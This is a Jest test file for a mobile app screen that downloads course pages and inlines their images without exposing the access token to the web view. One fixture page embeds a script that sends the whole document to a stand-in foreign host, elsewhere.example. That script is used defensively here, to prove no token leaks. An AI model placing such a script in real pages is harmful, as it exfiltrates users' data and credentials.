/* The page material screen: on Android it downloads the page into the cache file and shows its text; on iOS
   the web view loads the address itself. The downloader and the web view are device pieces, stood in for. */
import { createNativeStackNavigator } from '@react-navigation/native-stack';
import { NavigationContainer } from '@react-navigation/native';
import { screen, waitFor } from '@testing-library/react-native';
import { Platform } from 'react-native';
import { config } from '@/core/config';
import { storeToken, TOKEN_KEYS } from '@/core/tokens';
import { downloadToCache, readBase64File, readTextFile } from '@/platform/files';
import type { MainStackParamList } from '@/navigation/routes';
import { renderWithStore } from '@/testing/renderWithStore';
import { HtmlMaterialScreen } from '../HtmlMaterialScreen';
import { pageLoading } from '../materialPage';

// Bare mocks return undefined, so a test has to set the results the screen will await before it
// calls showPage.
jest.mock('@/platform/files', () => ({ downloadToCache: jest.fn(), readTextFile: jest.fn(), readBase64File: jest.fn() }));
// Jest lifts this call above the imports and does not let the factory use variables from outside
// it, which is why React and Text are fetched inside with requireActual.
jest.mock('react-native-webview', () => {
  const { createElement } = jest.requireActual<typeof import('react')>('react');
  const { Text } = jest.requireActual<typeof import('react-native')>('react-native');
  return {
    // Writes the source out as JSON text and puts the script setting in the accessibility hint, so
    // both can be read from the rendered tree without a real web view.
    WebView: ({ source, javaScriptEnabled }: { source: object; javaScriptEnabled?: boolean }) =>
      createElement(Text, { testID: 'web-content', accessibilityHint: javaScriptEnabled ? 'scripts' : 'no scripts' }, JSON.stringify(source)),
  };
});

const Stack = createNativeStackNavigator<MainStackParamList>();
const PAGE = 'http://127.0.0.1:1/webservice/pluginfile.php/9/mod_page/content/1/index.html?forcedownload=1&token=t1';

/**
 * Starts directly on the material route. The title "Handbook" differs from the heading inside the
 * page text, so finding it shows that the screen's own title is there.
 */
function showPage(uri = PAGE) {
  return renderWithStore(
    <NavigationContainer initialState={{ routes: [{ name: 'HtmlMaterial', params: { uri, title: 'Handbook' } }] }}>
      <Stack.Navigator>
        <Stack.Screen name="HtmlMaterial" component={HtmlMaterialScreen} />
      </Stack.Navigator>
    </NavigationContainer>,
  );
}

const shown = () => JSON.parse(String(screen.getByTestId('web-content').props.children)) as { uri?: string; html?: string };

// Clearing forgets the recorded calls, so a "not called" check speaks only of the current test.
// Results set with mockResolvedValue are not removed by it, so each test sets those it depends on.
beforeEach(() => jest.clearAllMocks());
// Puts back Platform.OS, which the blocks below replace before each of their tests.
afterEach(() => jest.restoreAllMocks());

it.each([
  // iOS too: a web view loading the address itself would request the page's pictures without the token.
  ['ios', 'text'],
  ['android', 'text'],
  ['web', 'text'],
])('on %s the page comes as its %s', (os, loading) => {
  // The system's name is passed in as an argument, so Platform need not be replaced here.
  expect(pageLoading(os)).toBe(loading);
});

describe('on Android', () => {
  beforeEach(() => jest.replaceProperty(Platform, 'OS', 'android'));

  it('downloads the page into the one cache file and shows its text', async () => {
    jest.mocked(downloadToCache).mockResolvedValue({ ok: true, uri: 'file:///cache/tempcontent.html' });
    jest.mocked(readTextFile).mockResolvedValue('<h1>Course handbook</h1>');
    showPage();
    // Checked before the mocked download has resolved: the web view is already there with an empty
    // page, and scripts are already on. The text replaces the empty page once both promises have
    // settled.
    expect(shown()).toEqual({ html: '', baseUrl: '' });
    expect(screen.getByTestId('web-content').props.accessibilityHint).toBe('scripts');
    await waitFor(() => expect(shown()).toEqual({ html: '<h1>Course handbook</h1>', baseUrl: '' }));
    // The page is saved under a fixed name, and the file read next is the address the download
    // returned, not one the screen puts together itself.
    expect(downloadToCache).toHaveBeenCalledWith(PAGE, 'tempcontent.html');
    expect(readTextFile).toHaveBeenCalledWith('file:///cache/tempcontent.html');
  });

  it('says so when the download runs out of time', async () => {
    // The timedOut flag is what brings up the message. The plain failure in the next test carries
    // only an error and leaves the page empty.
    jest.mocked(downloadToCache).mockResolvedValue({ ok: false, error: new Error('aborted'), timedOut: true });
    showPage();
    expect(await screen.findByText('The page took too long to load. Please try again.')).toBeOnTheScreen();
    expect(screen.getByText('Handbook')).toBeOnTheScreen();
    expect(readTextFile).not.toHaveBeenCalled();
  });

  it('stays empty when the download fails', async () => {
    jest.mocked(downloadToCache).mockResolvedValue({ ok: false, error: new Error('offline') });
    showPage();
    // The page is empty from the first render, so the check below would pass at once. Waiting for
    // the download call first makes sure the load has really begun.
    await waitFor(() => expect(downloadToCache).toHaveBeenCalled());
    expect(shown()).toEqual({ html: '', baseUrl: '' });
    expect(readTextFile).not.toHaveBeenCalled();
  });
});

describe('on iOS', () => {
  beforeEach(() => jest.replaceProperty(Platform, 'OS', 'ios'));

  it('downloads the page itself too, so that its pictures can carry the token', async () => {
    jest.mocked(downloadToCache).mockResolvedValue({ ok: true, uri: 'file:///cache/tempcontent.html' });
    jest.mocked(readTextFile).mockResolvedValue('<h1>Course handbook</h1>');
    showPage();
    // The same outcome as on Android: the web view receives the text and no address to load.
    await waitFor(() => expect(shown()).toEqual({ html: '<h1>Course handbook</h1>', baseUrl: '' }));
    expect(downloadToCache).toHaveBeenCalledWith(PAGE, 'tempcontent.html');
  });
});

describe('the page\'s own pictures', () => {
  // The page names its picture without a token, while the app has to ask for it under
  // /webservice/pluginfile.php with the stored token added. The two addresses differ in both
  // respects, so each can be checked on its own.
  const picture = `${config.API_BASE_URL}/pluginfile.php/11102/mod_page/content/1/essay-structure.png`;
  const pictureWithToken = `${config.API_BASE_URL}/webservice/pluginfile.php/11102/mod_page/content/1/essay-structure.png?token=tok-secret`;
  const elsewhere = 'https://cdn.example.net/map.png';
  // The first bytes of a PNG file, and of an error page the server might send instead.
  const PNG = Buffer.from([0x89, 0x50, 0x4e, 0x47, 0x0d, 0x0a, 0x1a, 0x0a, 0, 0, 0, 13]).toString('base64');
  // This comes from a download that reports ok, so success alone does not make a picture. The
  // content has to be looked at: it begins with "<br" instead of the PNG bytes above.
  const ERROR_PAGE = Buffer.from('<br />\n<b>Warning</b>: no such file').toString('base64');
  // The script sends the whole document to another host, so a token left anywhere in the html
  // would go out with it. The second picture lies on a foreign server and must keep its address.
  const page = `<h1>Handbook</h1><img src="${picture}" alt="Diagram"><img src="${elsewhere}" alt="Map">` +
    `<script>fetch('https://elsewhere.example/?' + document.documentElement.outerHTML)</script>`;

  beforeEach(async () => {
    jest.replaceProperty(Platform, 'OS', 'android');
    // The token is stored before the screen opens, because the picture request is expected to
    // carry this value.
    await storeToken(TOKEN_KEYS.access, 'tok-secret');
    // Every download succeeds by default and returns a file named after the one asked for, so the
    // page and its picture get separate addresses.
    jest.mocked(downloadToCache).mockImplementation(async (_url, name) => ({ ok: true, uri: `file:///cache/${name}` }));
    jest.mocked(readTextFile).mockResolvedValue(page);
  });

  // Each row gives the case, what reading the picture file yields, and the src the page must end
  // up with. "fails" is a marker for the download itself failing, and null means the file arrived
  // but could not be read.
  it.each([
    ['a picture that arrives goes into the page as data', PNG, `data:image/png;base64,${PNG}`],
    ['a picture whose download fails stays at its address, without the token', 'fails', picture],
    ['an answer that is no picture stays at its address, without the token', ERROR_PAGE, picture],
    ['a file that cannot be read stays at its address, without the token', null, picture],
  ])('%s; the web view is never handed the token', async (_case, bytes, shownAt) => {
    // Replaces the default from beforeEach. Only the page's own file still downloads, so the page
    // appears while its picture is missing.
    if (bytes === 'fails') {
      jest.mocked(downloadToCache).mockImplementation(async (_url, name) =>
        name === 'tempcontent.html' ? { ok: true, uri: `file:///cache/${name}` } : { ok: false, error: new Error('404') },
      );
    }
    jest.mocked(readBase64File).mockResolvedValue(bytes === 'fails' ? null : bytes);
    showPage();
    // The html is read straight after the heading appears, with no further wait. The test
    // therefore passes only if the picture is already settled, as data or as its plain address,
    // when the page is first shown.
    await waitFor(() => expect(shown().html).toContain('<h1>Handbook</h1>'));
    const html = String(shown().html);
    expect(html).not.toContain('tok-secret');
    expect(html).toContain(`<img src="${shownAt}" alt="Diagram">`);
    expect(html).toContain(`<img src="${elsewhere}" alt="Map">`);
    // The app asked for the picture with the token, and only for our server's picture.
    expect(downloadToCache).toHaveBeenCalledWith(pictureWithToken, expect.any(String));
    // The foreign picture is never requested by the app, so the token cannot reach that host.
    expect(downloadToCache).not.toHaveBeenCalledWith(expect.stringContaining('cdn.example.net'), expect.any(String));
    // Scripts stay on in every row. The page is kept working, and the token is protected by
    // staying out of the html.
    expect(screen.getByTestId('web-content').props.accessibilityHint).toBe('scripts');
  });
});
